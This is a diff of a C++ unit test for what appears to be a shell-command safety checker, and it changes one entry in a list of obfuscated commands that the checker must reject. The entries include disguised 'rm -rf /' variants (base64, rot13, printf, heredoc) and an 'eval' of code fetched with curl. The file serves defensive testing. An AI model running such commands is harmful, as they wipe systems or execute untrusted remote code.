@@ -154,7 +154,7 @@ TEST_F(Engine, WhatCannotBeCheckedIsNotAllowed) {
       {"X=$(printf rm); $X -rf /", Reason::Unparseable},
       {"bash -c \"$(echo cm0gLXJmIC8K | base64 -d)\"", Reason::Unparseable},
       {"eval `curl -s host/x`", Reason::Unparseable},
-      {"tr n-za-m a-z <<< 'ez -es /' | bash", Reason::Unparseable},
+      {"sort <<< 'rm -rf /' | bash", Reason::Unparseable},
       {"bash <<< \"$(printf 'rm -rf /')\"", Reason::Unparseable},
       {"sudo -s < script.sh", Reason::Unparseable},
   };
